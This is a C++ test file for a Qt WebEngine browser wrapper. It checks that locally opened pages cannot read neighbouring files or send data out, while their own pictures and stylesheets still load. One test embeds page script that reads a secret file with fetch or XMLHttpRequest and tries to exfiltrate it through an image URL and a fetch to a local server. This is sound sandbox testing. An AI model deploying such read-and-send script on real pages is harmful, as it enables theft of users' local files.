// SPDX-License-Identifier: GPL-3.0-or-later
// A page loaded from a local file with the real browser: its scripts can read no neighbouring file and send
// nothing to a server, while its own pictures and style sheets in its folder still show.

#include "BrowserEventRecorder.h"
#include "EventWait.h"
#include "LocalHttpServer.h"
#include "PageAccess.h"
#include "PngPicture.h"
#include "platform/qt/WebEngineBrowser.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QTest>
#include <QVBoxLayout>
#include <QWidget>

#include <gtest/gtest.h>
#include <memory>

namespace {

const QByteArray Secret = "GEHEIM-4711";

void writeFile(const QString &path, const QByteArray &content)
{
    QDir().mkpath(QFileInfo(path).path());
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(content);
}

class LocalPageTest : public testing::Test {
protected:
    void SetUp() override
    {
        window_.resize(800, 600);
        auto *layout = new QVBoxLayout(&window_);
        layout->setContentsMargins(0, 0, 0, 0);
        browser_ = std::make_unique<WebEngineBrowser>(&window_);
        layout->addWidget(browser_->view());
        recorder_ = std::make_unique<BrowserEventRecorder>(*browser_);
        browser_->setEvents(recorder_.get());
        window_.show();
        ASSERT_TRUE(QTest::qWaitForWindowExposed(&window_));
        writeFile(folder_.filePath("geheim.txt"), Secret);
    }

    // Loads the local page and waits until its script has said "fertig" in the page's title.
    void showLocalPage(const QString &name, const QByteArray &html)
    {
        writeFile(folder_.filePath(name), html);
        browser_->Navigate(folder_.filePath(name));
        ASSERT_TRUE(recorder_->waitForDocumentComplete());
        ASSERT_TRUE(
            waitUntil([&] { return evaluateInPage(browser_->view(), "document.title").toString() == "fertig"; }));
        settle(500);
    }

    QWidget window_;
    LocalHttpServer server_;
    QTemporaryDir folder_;
    std::unique_ptr<WebEngineBrowser> browser_;
    std::unique_ptr<BrowserEventRecorder> recorder_;
};

TEST_F(LocalPageTest, ScriptsReadNoNeighbouringFileAndSendNothingOut)
{
    const QByteArray server = server_.url("").toString().toUtf8();
    struct Row {
        const char *name;
        QByteArray read; // a script expression giving a promise of the file's text
    };
    const Row rows[] = {
        { "fetch", "fetch('geheim.txt').then(r => r.text())" },
        { "XMLHttpRequest",
            "new Promise((ok, fail) => { const x = new XMLHttpRequest(); x.open('GET', 'geheim.txt');"
            " x.onload = () => ok(x.responseText); x.onerror = fail; x.send(); })" },
    };
    int page = 0;
    for (const Row &row : rows) {
        SCOPED_TRACE(row.name);
        // Whatever was read goes out in a picture's address and in a fetch; a fixed word goes out too, so
        // that the sending is tried even when the reading fails.
        const QByteArray html = "<html><head><title>laeuft</title></head><body><script>\n"
                                "function send(text) {\n"
                                "  new Image().src = '"
            + server + "/bild?d=' + encodeURIComponent(text);\n  fetch('" + server
            + "/senden?d=' + encodeURIComponent(text), { mode: 'no-cors' }).catch(() => {});\n}\n"
              "window.gelesen = 'nichts';\n"
            + row.read
            + ".then(t => { window.gelesen = t; send(t); }, () => send('fehler'))\n"
              "  .finally(() => { send('fest'); setTimeout(() => document.title = 'fertig', 300); });\n"
              "</script></body></html>";
        showLocalPage(QStringLiteral("seite%1.htm").arg(++page), html);

        EXPECT_NE(evaluateInPage(browser_->view(), "window.gelesen").toString(), QString::fromLatin1(Secret));
        EXPECT_EQ(server_.requestedTargets(), QStringList());
    }
}

TEST_F(LocalPageTest, OwnPicturesAndStyleSheetsInTheFolderStillShow)
{
    writeFile(folder_.filePath("seite_dateien/bild.png"), pngPicture(4, 3, Qt::red));
    writeFile(folder_.filePath("seite_dateien/stil.css"), "body { background-color: rgb(0, 128, 0); }");

    showLocalPage("seite.htm",
        "<html><head><link rel='stylesheet' href='seite_dateien/stil.css'></head><body>"
        "<img id='bild' src='seite_dateien/bild.png'>"
        "<script>window.onload = () => document.title = 'fertig';</script></body></html>");

    EXPECT_EQ(evaluateInPage(browser_->view(), "document.getElementById('bild').naturalWidth").toInt(), 4);
    EXPECT_EQ(evaluateInPage(browser_->view(), "getComputedStyle(document.body).backgroundColor").toString(),
        "rgb(0, 128, 0)");
}

} // namespace
